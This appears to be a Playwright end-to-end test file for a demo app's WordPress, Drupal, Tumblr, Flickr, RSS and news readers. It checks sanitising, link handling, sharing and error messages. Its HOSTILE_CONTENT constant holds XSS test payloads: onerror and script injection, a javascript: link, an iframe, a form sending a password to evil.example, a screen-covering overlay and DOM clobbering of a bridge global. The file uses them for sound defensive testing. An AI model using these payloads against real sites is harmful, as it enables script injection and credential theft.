import type { Page } from 'playwright-core';
import { expect, it } from 'vitest';
import { bridgeCalls, phoneBridge } from './bridge-standins';
import { backendLog, getState, openDemo, pageErrors, screenshot, setFault, setState } from './harness';

/**
 * Server HTML a hostile site could send: each part must stay inert in the article (no script
 * runs, no handler fires, no frame or form, nothing covers the app, no element names a global).
 */
const HOSTILE_CONTENT = [
  '<p>Intro that the reader drops.</p>',
  '<p>Kept text.</p>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  '<script>window.__pwned = "script"</script>',
  '<a href="javascript:window.__pwned=\'link\'">js link</a>',
  '<a href="https://outside.example/page">outside link</a>',
  '<a href="/relative">relative link</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="password"></form>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>',
  '<img id="deviceBridge" name="deviceBridge" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">',
  '<svg><script>window.__pwned = "svg"</script></svg>',
].join('');

/**
 * Searches only inside the action sheet. A button of the same name on the screen beneath would
 * otherwise match as well, and a click on two matches throws.
 */
const sheetButton = (page: Page, name: string) => page.locator('.action-sheet').getByRole('button', { name });

it('site reader: a list, an article with hostile HTML kept inert, its links and its share', async () => {
  // The whole piece is read, changed in one post and written back, so the other posts stay
  // available for the list check.
  const site = await getState<{ posts: Record<string, unknown>[] }>('showcase-wordpress');
  // The spread keeps the fields not named here. The post's link is one of them, and the share
  // message at the end of the test is built on it.
  site.posts[0] = {
    ...site.posts[0],
    title: 'Spring <b>sale</b>',
    content: HOSTILE_CONTENT,
    excerpt: '<p onclick="x()">Hostile <i>excerpt</i></p>',
  };
  // This has to come before openDemo: the list is requested once and the article is taken from it,
  // so a later change would not reach either screen.
  await setState('showcase-wordpress', site);
  const page = await openDemo(['trunia.wordpress'], '#/app/wordpress-articles', { bridge: phoneBridge() });

  // Waiting for a different post proves the list is filled before the excerpt is counted without a
  // wait.
  await page.getByRole('button', { name: /Caring for your kettle/ }).waitFor();
  // The excerpt must read as plain words. If its tags were printed as text, the phrase would be
  // broken up and the count would be 0.
  expect(await page.getByText('Hostile excerpt').count()).toBe(1);
  await screenshot(page, 'demo-readers-wordpress-list');
  // The title is plain text, so the button's name contains the characters of the b tags
  // themselves. Were the title parsed as HTML, the name would read "Spring sale" and this click
  // would time out.
  await page.getByRole('button', { name: /Spring <b>sale<\/b>/ }).click();
  const body = page.locator('[data-screen="wordpress-article"] .server-html');
  await body.getByText('Kept text.').waitFor();
  // A count of 0 means something here only because the kept paragraph, which comes after the
  // dropped one, is already on screen.
  expect(await body.getByText('Intro that the reader drops.').count()).toBe(0);
  // Returns the markup of each offending element instead of a number, so a failing run prints
  // exactly what got through. The script link is not covered by this selector; its click further
  // down tests it.
  expect(
    await body
      .locator('script, iframe, form, input, svg, [onerror]')
      .evaluateAll((els) => els.map((e) => e.outerHTML)),
  ).toEqual([]);
  // A fixed block stays inside the container: the title bar is still what a tap at its place hits.
  const bar = await page.locator('[data-screen="wordpress-article"] ion-title').boundingBox();
  // elementFromPoint uses viewport coordinates, as boundingBox does, and the point lies 5 pixels
  // inside the title's corner: a title at 60, 10 is probed at 65, 15. If the red block lay on top,
  // it would be the element hit, closest() would find no header above it and the result would be
  // false.
  expect(
    await page.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('[data-screen="wordpress-article"] ion-header'),
      [(bar?.x ?? 0) + 5, (bar?.y ?? 0) + 5],
    ),
  ).toBe(true);
  // Browsers expose an element's id as a property of window, so an image that kept this id could
  // stand in for the bridge wherever the global is looked up.
  expect(await page.evaluate(() => document.getElementById('deviceBridge'))).toBeNull();
  // An image element has no shareSheet, so typeof would give "undefined" if the image had taken
  // the name.
  expect(await page.evaluate(() => typeof window.deviceBridge?.shareSheet)).toBe('object');
  await screenshot(page, 'demo-readers-hostile-article');

  // The fixed block covers the article's own box, so the taps go to the links themselves.
  await body.getByText('js link').dispatchEvent('click');
  // These two are looked up by the link role, which an anchor has only while it carries an href,
  // so both lookups also prove the addresses were kept. The script link is looked up by its text,
  // which works with or without one.
  await body.getByRole('link', { name: 'relative link' }).dispatchEvent('click');
  await body.getByRole('link', { name: 'outside link' }).dispatchEvent('click');
  // Three links were clicked and exactly one call is allowed, so neither the script link nor the
  // relative one reaches the bridge.
  expect((await bridgeCalls(page, 'openExternal')).map((c) => c.detail.url)).toEqual([
    'https://outside.example/page',
  ]);
  // All the payloads write to this one flag, each with its own value, so a failure names the part
  // that ran. It is read after the clicks so that the script link is included.
  expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined();
  // The address still ends in the article's number, so the relative link did not lead the page
  // away.
  expect(page.url()).toMatch(/#\/app\/wordpress-articles\/7$/);

  await page.getByRole('button', { name: 'Share' }).click();
  await sheetButton(page, 'Email').click();
  // The bridge call follows the tap asynchronously; polling for the count makes the single read
  // below reliable.
  await expect.poll(async () => (await bridgeCalls(page, 'shareSheet')).length).toBe(1);
  const [mail] = await bridgeCalls(page, 'shareSheet');
  expect(mail).toMatchObject({
    method: 'shareViaEmail',
    detail: {
      message: 'Read more about "Spring <b>sale</b>" https://blog.trunia.example/2026/11/spring-sale/',
      subject: 'Spring <b>sale</b>',
      to: [],
      cc: [],
      bcc: [],
      files: null,
    },
  });
  // The list was asked once: the article came from the cache.
  expect((await backendLog({ path: '/standins/wordpress/wordpress/' })).length).toBe(1);
  expect(pageErrors(page)).toEqual([]);
});

it('blog readers: Blogger posts open outside the app; Drupal and Tumblr list; a failing service says so', async () => {
  // One page visits all three blog readers, so its bridge record and error list cover the whole
  // test.
  const page = await openDemo(['trunia.blogspot', 'trunia.tumblr', 'trunia.drupal'], '#/app/blogspot-list', {
    bridge: phoneBridge(),
  });
  await page.getByRole('button', { name: /A second shop opens/ }).click();
  await expect
    .poll(async () => (await bridgeCalls(page, 'openExternal')).map((c) => c.detail.url))
    .toEqual(['https://trunia-demo.blogspot.example/2026/10/new-shop.html']);
  await screenshot(page, 'demo-readers-blogger');

  // Only the part after # is replaced, which the browser treats as a move within the same
  // document: the app keeps running and nothing is reloaded.
  await page.goto(page.url().replace(/#.*$/, '#/app/tumblr-list'));
  // Without exact, the text would match as a substring, and "Tumblr post 20" would fit too.
  await page.getByText('Tumblr post 2', { exact: true }).waitFor();
  expect(await page.locator('.reader-post').count()).toBe(20);

  // The article is entered by its number without visiting the Drupal list first, so it has to load
  // by itself.
  await page.goto(page.url().replace(/#.*$/, '#/app/drupal-articles/12'));
  await page.getByRole('heading', { name: 'Recipe: pho at home' }).waitFor();
  await page.getByRole('button', { name: 'Share' }).click();
  await sheetButton(page, 'Twitter').click();
  await expect
    .poll(async () => (await bridgeCalls(page, 'shareSheet'))[0]?.detail)
    .toMatchObject({
      message: `Recipe: pho at home ${new URL(page.url()).origin}/standins/drupal/drupal/node/12`,
    });

  // The Blogger list has already loaded once in this test, so seeing the 503 message shows that
  // entering the screen again asks the service again.
  await setFault({ path: '/standins/blogger/blogger/v3/blogs/7000000000000000001/posts', status: 503 });
  await page.goto(page.url().replace(/#.*$/, '#/app/blogspot-list'));
  await page.getByText('The posts could not be loaded: the service answered 503.').waitFor();
  // Here the reply arrives but is a string of HTML instead of a list of articles, which must give
  // a different message from a failed status.
  await setState('showcase-drupal', '<html>Maintenance</html>');
  await page.goto(page.url().replace(/#.*$/, '#/app/drupal-articles'));
  await page.getByText('The articles could not be read: the service sent an unexpected reply.').waitFor();
  await screenshot(page, 'demo-readers-failed');
  expect(pageErrors(page)).toEqual([]);
});

it('photos: a gallery photo in the full view, and a Flickr photo with its details', async () => {
  const page = await openDemo(['trunia.galleries', 'trunia.flickr'], '#/app/galleries', {
    bridge: phoneBridge(),
  });
  await page.getByRole('button', { name: /Kitchen appliances/ }).click();
  await page.getByRole('button', { name: 'Kitchen 3' }).click();
  await page.getByRole('img', { name: 'Kitchen 3' }).waitFor();
  // The last part of the address counts from 0 while the counter counts from 1: the third photo is
  // at 2 and shows "3 / 7".
  expect(page.url()).toMatch(/#\/app\/gallery\/1\/2$/);
  expect(await page.locator('[data-counter]').textContent()).toBe('3 / 7');
  await page.getByRole('button', { name: 'Next' }).click();
  await page.getByRole('img', { name: 'Kitchen 4' }).waitFor();
  // An img element can be found before, or without, its picture. naturalWidth stays 0 until the
  // image data has arrived and could be read.
  await expect
    .poll(() =>
      page.getByRole('img', { name: 'Kitchen 4' }).evaluate((img: HTMLImageElement) => img.naturalWidth),
    )
    .toBeGreaterThan(0);
  await screenshot(page, 'demo-readers-gallery');
  // Back through the preview to the list, each with its own back arrow.
  await page.getByRole('button', { name: 'Quay lại' }).click();
  // Two taps lead from the fourth photo to the list, so stepping with Next must not add a stage of
  // its own to go back through.
  await page.getByRole('button', { name: 'Quay lại' }).click();
  await page.getByRole('button', { name: /Service stations/ }).waitFor();

  await page.goto(page.url().replace(/#.*$/, '#/app/flickr-list'));
  await page.getByRole('button', { name: 'Lanterns' }).click();
  await page.getByText('trunia.photos', { exact: false }).waitFor();
  await page.getByRole('button', { name: 'Open on Flickr' }).click();
  await expect
    .poll(async () => (await bridgeCalls(page, 'openExternal')).map((c) => c.detail.url))
    .toEqual(['https://www.flickr.example/photos/trunia/51003/']);
  // The log keeps a query as name and value pairs, so the method is found by its name. The list
  // and the details are each asked once, in that order.
  const asked = await backendLog({ path: '/standins/flickr/services/rest' });
  expect(asked.map((e) => e.query.find(([k]) => k === 'method')?.[1])).toEqual([
    'flickr.people.getPublicPhotos',
    'flickr.photos.getInfo',
  ]);
  await screenshot(page, 'demo-readers-flickr-photo');
  expect(pageErrors(page)).toEqual([]);
});

it('feeds and news: a Vietnamese article opened by its hash, by address too; news failing says so', async () => {
  // Holds letters with marks, a query and a closing angle bracket, so both the article's address
  // and the link handed to the browser have to cope with them.
  const link = 'https://www.techmagazine.example/gadgets/điện-thoại-gập-mới/?ref=rss&x=~~>';
  const page = await openDemo(['trunia.rss-feeds', 'trunia.news'], '#/app/rssfeeds', {
    bridge: phoneBridge(),
  });
  await page.getByRole('button', { name: 'Gadgets' }).click();
  await page.getByRole('button', { name: /Điện thoại gập mới: pin dùng hai ngày/ }).click();
  await page.getByRole('heading', { name: 'Điện thoại gập mới: pin dùng hai ngày' }).waitFor();
  const address = page.url();
  // The article's part of the address is one segment with no slash in it, although the link itself
  // contains several.
  expect(address).toMatch(/#\/app\/rssfeeds\/1\/[^/]+$/);
  expect(await page.locator('.server-html').textContent()).not.toContain('appeared first');
  await screenshot(page, 'demo-readers-feed-article');

  // Entered by its address the article loads its feed again and is found by the same hash.
  await page.reload();
  await page.getByRole('heading', { name: 'Điện thoại gập mới: pin dùng hai ngày' }).waitFor();
  // One load came from opening the feed and one from the reload. Opening the article from the list
  // therefore added none.
  expect((await backendLog({ path: '/standins/feeds/ajax/services/feed/load' })).length).toBe(2);
  await page.getByRole('button', { name: 'Actions' }).click();
  await sheetButton(page, 'Open in browser').click();
  // URL normalises the link as a browser does: the marked letters are percent-encoded and the
  // final ">" becomes %3E.
  await expect
    .poll(async () => (await bridgeCalls(page, 'openExternal')).map((c) => c.detail.url))
    .toEqual([new URL(link).href]);

  await page.goto(address.replace(/#.*$/, '#/app/articles'));
  await page.getByRole('button', { name: /New service station in Đà Nẵng/ }).click();
  await page.getByRole('heading', { name: 'New service station in Đà Nẵng' }).waitFor();
  // Set only after one good load, so the failing load finds earlier articles to keep.
  await setFault({ path: '/standins/news/news.json', status: 503 });
  await page.goto(address.replace(/#.*$/, '#/app/articles'));
  await page.getByText('The news could not be loaded: the service answered 503.').waitFor();
  // The articles of the load that worked are still listed.
  expect(await page.getByRole('button', { name: /Winter opening hours/ }).count()).toBe(1);
  await screenshot(page, 'demo-readers-news-failed');
  expect(pageErrors(page)).toEqual([]);
});

it('every other slot of remote HTML keeps the hostile parts inert', async () => {
  type Piece = Record<string, unknown>;
  const feedUrl = 'https://www.techmagazine.example/gadgets/feed/';
  // Each entry names the service data to change, the module to open, the start address and a
  // function that puts the hostile HTML into one field.
  const slots: [string, string, string, (piece: Piece) => void][] = [
    [
      'showcase-tumblr',
      'trunia.tumblr',
      '#/app/tumblr-list',
      (p) => ((p.posts as Piece[])[1].body = HOSTILE_CONTENT),
    ],
    [
      'showcase-drupal',
      'trunia.drupal',
      '#/app/drupal-articles',
      (p) => ((p as unknown as Piece[])[0].teaser = HOSTILE_CONTENT),
    ],
    [
      'showcase-drupal',
      'trunia.drupal',
      '#/app/drupal-articles/7',
      (p) => ((p as unknown as Piece[])[0].body = HOSTILE_CONTENT),
    ],
    [
      'showcase-news',
      'trunia.news',
      '#/app/articles',
      (p) => ((p.result as Piece[])[0].content = HOSTILE_CONTENT),
    ],
    [
      'showcase-feeds',
      'trunia.rss-feeds',
      '#/app/rssfeeds/1',
      (p) => (((p[feedUrl] as Piece).entries as Piece[])[1].content = HOSTILE_CONTENT),
    ],
  ];
  for (const [piece, module, hash, mutate] of slots) {
    // Changes pile up between rounds: the second Drupal round reads data whose teaser is already
    // hostile and adds the body to it.
    const value = await getState<Piece>(piece);
    mutate(value);
    await setState(piece, value);
    const page = await openDemo([module], hash, { bridge: phoneBridge() });
    // News and feeds show the changed HTML only in the opened article; the other slots show it at
    // the start address. "Gadgets story 2" is the entry at index 1, the one changed above.
    if (module === 'trunia.news') await page.getByRole('button', { name: /New service station/ }).click();
    if (module === 'trunia.rss-feeds') await page.getByRole('button', { name: /Gadgets story 2/ }).click();
    await page.locator('.server-html').getByText('Kept text.').first().waitFor();
    const html = page.locator('.server-html');
    // The hash passed as second argument is the failure message, which tells the rounds of the
    // loop apart.
    expect(
      await html
        .locator('script, iframe, form, input, svg, [onerror]')
        .evaluateAll((els) => els.map((e) => e.outerHTML)),
      hash,
    ).toEqual([]);
    expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned), hash).toBeUndefined();
    expect(await page.evaluate(() => document.getElementById('deviceBridge')), hash).toBeNull();
    expect(pageErrors(page), hash).toEqual([]);
    // Every round opens a page of its own, and closing the context keeps five of them from staying
    // open together.
    await page.context().close();
  }
});
